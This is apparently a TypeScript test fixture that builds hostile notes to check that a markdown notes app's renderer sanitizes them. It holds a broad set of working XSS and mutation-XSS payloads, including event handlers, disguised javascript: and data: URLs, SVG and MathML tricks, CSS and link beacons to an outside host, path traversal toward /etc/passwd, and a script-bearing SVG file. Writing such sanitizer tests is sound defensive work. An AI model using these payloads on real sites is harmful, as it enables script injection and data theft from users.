import { png, type FolderFile } from "./folder_images.ts";

/** One hostile note: its title, its text, and a piece of text the card must show literally (markup that has to stay text). */
export interface HostileNote {
  title: string;
  text: string;
  shows?: string;
}

/** The date of every hostile note, so they share one day of the feed. */
export const HOSTILE_DATE = "2024-06-01";

/** The word every hostile note holds once, so a search finds them all and marks go in beside the payloads. */
export const HOSTILE_WORD = "payload";

/** The word only the markdown code note holds. */
export const UNIQUE_WORD = "zebra";

/** Notes that try to run script (calling the page's `__hostile` sink with their name), fetch from `beacon`, navigate or submit. */
export function hostileNotes(beacon: string): HostileNote[] {
  const sink = (id: string) => `window.top.__hostile('${id}')`;
  const notes: [string, string, string?][] = [
    // Picture addresses that would reach past the notes folder, and a picture of the folder that holds script;
    // first, so the oldest of the day, and the cards the tests open stay near the top of the feed.
    [
      "Images climbing out",
      `![up](../${OUTSIDE_PICTURE}) ![encoded](%2E%2E/${OUTSIDE_PICTURE}) ![deeper](attachments/%2e%2e/%2E%2E/${OUTSIDE_PICTURE})`,
      `up ../${OUTSIDE_PICTURE}`,
    ],
    ["Images by file URL", "![file](file:///etc/passwd) ![absolute](/etc/passwd) ![host](file://localhost/etc/passwd)"],
    ["Svg file with script", "![evil svg](evil.svg)"],
    // Tags that GFM's filter shows as text: whatever follows them still renders.
    [
      "Title in prose",
      "The <title> element names a page, and the rest *renders*.",
      "The <title> element names a page, and the rest renders.",
    ],
    ["Textarea left open", `<textarea>\n\nThe rest **renders**`, "The rest renders"],
    ["Style left open", `<STYLE media="all">\nbody { display: none }\n\nThe rest **renders**`, "The rest renders"],
    ["Script left open", `<Script>\n${sink("script-open")}\n\nThe rest **renders**`, "The rest renders"],
    [
      "Closing tags",
      `A </TEXTAREA>, a </style> and a </xmp> in prose\n\n</script>\n\nThe rest **renders**`,
      "The rest renders",
    ],
    // Script elements.
    ["Script plain", `<script>${sink("script-plain")}</script>`],
    ["Script uppercase", `<SCRIPT>${sink("script-uppercase")}</SCRIPT>`],
    [
      "Script attributes",
      `<script type="module" async defer src="${beacon}/script-src.js"></script>\n<script type="text/javascript">${sink("script-attributes")}</script>`,
    ],
    [
      "Script split",
      `<script\n>${sink("script-split")}</script\n>\n\n<scr<script>ipt>${sink("script-nested")}</scr</script>ipt>`,
    ],
    // Event handlers.
    [
      "Img onerror",
      `<img src="x" onerror="${sink("img-onerror")}">\n\n<IMG SRC=x ONERROR=${sink("img-onerror-upper")}>`,
    ],
    [
      "Svg onload",
      `<svg onload="${sink("svg-onload")}"><rect width="1" height="1"/></svg>\n\n<svg><g onload="${sink("svg-g-onload")}"/></svg>`,
    ],
    ["Body onload", `<body onload="${sink("body-onload")}">\n\n<body onpageshow="${sink("body-onpageshow")}">`],
    [
      "Details ontoggle",
      `<details open ontoggle="${sink("details-ontoggle")}"><summary>open</summary>inside</details>`,
    ],
    [
      "Autofocus onfocus",
      `<input autofocus onfocus="${sink("input-onfocus")}">\n\n<a href="#" autofocus onfocus="${sink("a-onfocus")}" tabindex="1">x</a>`,
    ],
    [
      "Media onerror",
      `<video src="x" onerror="${sink("video-onerror")}"></video>\n<audio><source src="x" onerror="${sink("source-onerror")}"></audio>`,
    ],
    // Script, data and vbscript URLs, plain and disguised.
    [
      "Javascript links",
      `<a href="javascript:${sink("a-javascript")}">a</a> <a href="JaVaScRiPt:${sink("a-mixed-case")}">b</a>`,
    ],
    [
      "Data and vbscript links",
      `<a href="data:text/html,<script>parent.__hostile('a-data')</script>">a</a> <a href="vbscript:msgbox(1)">b</a> <a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19ob3N0aWxlKCdiNjQnKTwvc2NyaXB0Pg==">c</a>`,
    ],
    [
      "Entity links",
      `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${sink("a-decimal")}">a</a> <a href="&#x6A;avascript&colon;${sink("a-hex")}">b</a>`,
    ],
    [
      "Whitespace links",
      `<a href=" javascript:${sink("a-space")}">a</a> <a href="java&#x09;script:${sink("a-tab")}">b</a> <a href="java\nscript:${sink("a-newline")}">c</a> <a href="&#x01;javascript:${sink("a-control")}">d</a>`,
    ],
    [
      "Markdown script links",
      `[a](javascript:${sink("md-link")}) [b](JAVASCRIPT:${sink("md-upper")}) [c](<javascript:${sink("md-angle")}>) [d](java&#x09;script:${sink("md-entity")}) [e](data:text/html,<script>parent.__hostile('md-data')</script>)`,
    ],
    [
      "Script image URLs",
      `<img src="javascript:${sink("img-javascript")}">\n\n![a](javascript:${sink("md-img-javascript")})\n\n<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='top.__hostile(1)'/>">`,
    ],
    // SVG.
    [
      "Svg script",
      `<svg><script>${sink("svg-script")}</script></svg>\n\n<svg><script href="${beacon}/svg-script.js"/></svg>`,
    ],
    [
      "Svg foreignObject",
      `<svg><foreignObject><img src=x onerror="${sink("svg-foreign-img")}"><iframe srcdoc="<script>parent.__hostile('svg-foreign-frame')</script>"></iframe></foreignObject></svg>`,
    ],
    [
      "Svg use",
      `<svg><use href="${beacon}/use.svg#x"/></svg>\n\n<svg><use xlink:href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='top.__hostile(2)'/></svg>#x"/></svg>`,
    ],
    [
      "Svg animate",
      `<svg><a><animate attributeName="href" values="javascript:${sink("svg-animate")}"/><text x="5" y="15">svg link</text></a></svg>\n\n<svg><set attributeName="onmouseover" to="${sink("svg-set")}"/></svg>`,
    ],
    [
      "Svg url references",
      `<svg><rect width="9" height="9" fill="url(${beacon}/fill.svg#p)" filter="url(${beacon}/filter.svg#f)" mask="url(${beacon}/mask.svg#m)" clip-path="url(${beacon}/clip.svg#c)" cursor="url(${beacon}/cursor.png)"/><path d="M0 0L9 9" marker-start="url(${beacon}/marker.svg#m)"/><rect width="9" height="9" fill="\\75 rl(${beacon}/escaped.svg#p)"/><image href="${beacon}/image.png" width="9" height="9"/><filter id="f"><feImage href="${beacon}/feimage.png"/></filter></svg>`,
    ],
    // Frames and plug-ins.
    [
      "Iframe",
      `<iframe src="${beacon}/iframe" srcdoc="<script>parent.__hostile('iframe')</script>"></iframe>\n\n<iframe src="javascript:parent.__hostile('iframe-javascript')"></iframe>`,
    ],
    [
      "Object and embed",
      `<object data="${beacon}/object"></object>\n<object data="javascript:${sink("object-javascript")}"></object>\n<embed src="${beacon}/embed">\n<embed src="javascript:${sink("embed-javascript")}">`,
    ],
    // The document around the note.
    [
      "Meta refresh",
      `<meta http-equiv="refresh" content="0;url=${beacon}/refresh">\n\n<meta http-equiv="refresh" content="0;url=javascript:${sink("meta-javascript")}">`,
    ],
    // A link on what is no link would replace the application page.
    [
      "Math href",
      `<math href="/index.html"><mi>click me</mi></math> <svg><a xlink:href="/index.html"><text>svg</text></a></svg>`,
    ],
    // The app's own classes and ids would let a note cover the window with a fake dialog.
    [
      "App classes",
      `<div class="modal-overlay conflict-overlay" id="app"><button class="keep-local-btn" id="x">Keep My Changes</button></div>`,
    ],
    // CSS image functions in SVG attributes load where url() is not spelt out.
    [
      "Svg image-set",
      `<svg><rect width="9" height="9" mask="image-set('${beacon}/mask-image-set.png' 1x)"/><rect width="9" height="9" mask="-webkit-image-set(url(${beacon}/mask-webkit.png) 1x)"/><rect width="9" height="9" fill="url(${beacon}/fill-unclosed.png"/></svg>`,
    ],
    ["Base href", `<base href="${beacon}/base/">\n\n<img src="relative.png"> <a href="relative">relative link</a>`],
    [
      "Form autosubmit",
      `<form action="${beacon}/form" method="post"><input name="q" value="x" autofocus><button autofocus>Send</button></form>\n\n<form id="f"></form><button form="f" formaction="javascript:${sink("formaction")}" autofocus>Go</button>\n\n<form action="javascript:${sink("form-javascript")}"><input type="submit" autofocus></form>`,
    ],
    // Style sheets and CSS beacons.
    [
      "Css style attribute",
      `<div style="background-image: url('${beacon}/style-attribute')">styled</div>\n\n<p style="list-style: url(${beacon}/list-style)">x</p>`,
    ],
    [
      "Css style element",
      `<style>@import url("${beacon}/import.css"); body { background: url(${beacon}/style-background) }</style>\n\nafter the style`,
    ],
    [
      "Css link",
      `<link rel="stylesheet" href="${beacon}/link.css">\n<link rel="prefetch" href="${beacon}/prefetch">\n<link rel="preload" as="image" href="${beacon}/preload">\n<link rel="import" href="${beacon}/import.html">`,
    ],
    // Markup that could re-form into tags once sanitized and parsed again.
    [
      "Mxss comments",
      `<!--<img src="--><img src=x onerror=${sink("comment")}//">\n\n<!-- --!><img src=x onerror=${sink("comment-bang")}> -->`,
    ],
    ["Mxss noscript", `<noscript><p title="</noscript><img src=x onerror=${sink("noscript")}>"></noscript>`],
    [
      "Mxss template",
      `<template><img src=x onerror=${sink("template")}></template>\n\n<template><style></template><img src=x onerror=${sink("template-style")}></style></template>`,
    ],
    ["Mxss svg style", `<svg></p><style><a id="</style><img src=1 onerror=${sink("svg-style")}>">`],
    [
      "Mxss math",
      `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${sink("math-mglyph")}&gt;">`,
    ],
    ["Mxss form math", `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${sink("form-math")}>`],
    [
      "Mxss select",
      `<select><template><style><!--</style><img src=x onerror=${sink("select-template")}>--></style></template></select>`,
    ],
    // Markdown's own ways to make links and images.
    [
      "Markdown autolinks",
      `<javascript:${sink("autolink")}>\n\n<data:text/html,<script>parent.__hostile('autolink-data')</script>>\n\nwww.example.org/x"onmouseover="${sink("www-autolink")}`,
    ],
    [
      "Markdown reference links",
      `[ref link][1] and ![ref image][2]\n\n[1]: javascript:${sink("ref-link")}\n[2]: ${beacon}/ref-image "title"`,
    ],
    [
      "Markdown image titles",
      `![a](x.png "t\\" onerror=\\"${sink("img-title")}")\n\n![b" onerror="${sink("img-alt")}](x.png)\n\n[c](https://example.org "t' onmouseover='${sink("link-title")}")`,
    ],
    [
      "Markdown code",
      `${UNIQUE_WORD} \`<img src=x onerror=${sink("code-span")}>\`\n\n\`\`\`html\n<script>${sink("code-block")}</script>\n\`\`\``,
      `<img src=x onerror=${sink("code-span")}>`,
    ],
    // A title is a file name (so it holds no "/") and is shown as HTML in the list and the feed.
    [`<img src=x onerror=${sink("title")}> ${HOSTILE_WORD}`, "a hostile title, marked by the search too"],
  ];
  return notes.map(([title, text, shows]) => ({
    title,
    text: `${text}\n\n${HOSTILE_WORD}\n`,
    ...(shows === undefined ? {} : { shows }),
  }));
}

/** A picture beside the hostile notes' folder, where an address climbing out of it would lead. */
export const OUTSIDE_PICTURE = "outside.png";

/** The bytes of `OUTSIDE_PICTURE`. */
export const OUTSIDE_PICTURE_BYTES = png(4, 4);

/** Files the hostile notes' folder holds beside them: an SVG whose script, handler and image would call the sink or the beacon. */
export function hostileFolderFiles(beacon: string): FolderFile[] {
  const svg = [
    `<svg xmlns="http://www.w3.org/2000/svg" width="9" height="9" onload="top.__hostile('svg-file-onload')">`,
    `<script>top.__hostile('svg-file-script')</script>`,
    `<image href="${beacon}/svg-file-image" width="9" height="9"/>`,
    `<rect width="9" height="9" fill="red" onload="top.__hostile('svg-file-rect')"/>`,
    `</svg>`,
  ].join("\n");
  return [{ path: "evil.svg", bytes: Buffer.from(svg) }];
}
